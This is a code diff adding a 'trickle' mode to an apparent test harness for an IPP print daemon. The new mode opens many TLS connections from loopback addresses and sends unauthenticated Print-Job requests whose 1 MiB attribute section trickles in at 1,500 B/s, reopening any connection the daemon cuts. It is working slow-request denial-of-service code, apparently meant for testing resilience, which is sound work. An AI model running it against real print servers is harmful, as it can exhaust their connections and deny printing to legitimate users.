@@ -14,6 +14,12 @@
                                         closes is opened again. Prints "ready" once all are
                                         open and ends when its standard input does, printing
                                         how many were opened again.
+  trickle PORT CAFILE ADDRESSES PER PRINTER
+                                        PER connections from each of ADDRESSES client addresses
+                                        (127.0.1.1 and up) that send an unauthenticated IPP
+                                        Print-Job to PRINTER whose attribute section (1 MiB)
+                                        trickles at 1,500 B/s; each one the daemon closes is
+                                        opened again. Prints and ends as attack does.
 """
 import select
 import socket
@@ -109,12 +115,65 @@ def attack(port, cafile, source, slow_count, deaf_count, printer):
     print("reopened %d" % reopened, flush=True)
 
 
+def ipp_attribute(tag, name, value):
+    return bytes([tag]) + len(name).to_bytes(2, "big") + name + len(value).to_bytes(2, "big") + value
+
+
+def trickle(port, cafile, addresses, per, printer):
+    path = "/ipp/printers/" + printer
+    uri = b"ipp://%s:%d%s" % (HOST.encode(), port, path.encode())
+    attrs = (b"\x02\x00\x00\x02\x00\x00\x00\x01\x01" + ipp_attribute(0x47, b"attributes-charset", b"utf-8")
+             + ipp_attribute(0x48, b"attributes-natural-language", b"en") + ipp_attribute(0x45, b"printer-uri", uri))
+    pad = ipp_attribute(0x44, b"x-padding", b"p" * 120)
+    attrs += pad * ((1 << 20) // len(pad))
+    head = ipp_head(port, path, len(attrs) + 1 + 1000000)
+    sources = ["127.0.%d.%d" % (1 + k // 250, 1 + k % 250) for k in range(addresses)]
+
+    def opened(source):
+        s = tls(port, cafile, source)
+        s.sendall(head)
+        s.setblocking(False)
+        return [source, s, 0]
+
+    conns = [opened(source) for source in sources for _ in range(per)]
+    print("ready", flush=True)
+    done = threading.Event()
+    threading.Thread(target=lambda: (sys.stdin.read(), done.set()), daemon=True).start()
+    reopened = 0
+    gone = select.POLLRDHUP | select.POLLHUP | select.POLLERR
+    # 750 bytes every half second: 1,500 B/s.
+    while not done.wait(0.5):
+        poller = select.poll()
+        for k, (_, s, _) in enumerate(conns):
+            poller.register(s.fileno(), gone)
+        cut = {fd for fd, ev in poller.poll(0) if ev & gone}
+        for c in conns:
+            source, s, sent = c
+            if s.fileno() in cut:
+                s.close()
+                try:
+                    c[:] = opened(source)
+                    reopened += 1
+                except OSError:
+                    pass
+                continue
+            try:
+                c[2] += s.send(attrs[sent % len(attrs):sent % len(attrs) + 750])
+            except (BlockingIOError, ssl.SSLWantWriteError, OSError):
+                pass
+    for _, s, _ in conns:
+        s.close()
+    print("reopened %d" % reopened, flush=True)
+
+
 def main():
     cmd, args = sys.argv[1], sys.argv[2:]
     if cmd == "measure":
         measure(int(args[0]), args[1], args[2], int(args[3]), float(args[4]), args[5])
     elif cmd == "attack":
         attack(int(args[0]), args[1], args[2], int(args[3]), int(args[4]), args[5])
+    elif cmd == "trickle":
+        trickle(int(args[0]), args[1], int(args[2]), int(args[3]), args[4])
     else:
         sys.exit(__doc__)
 
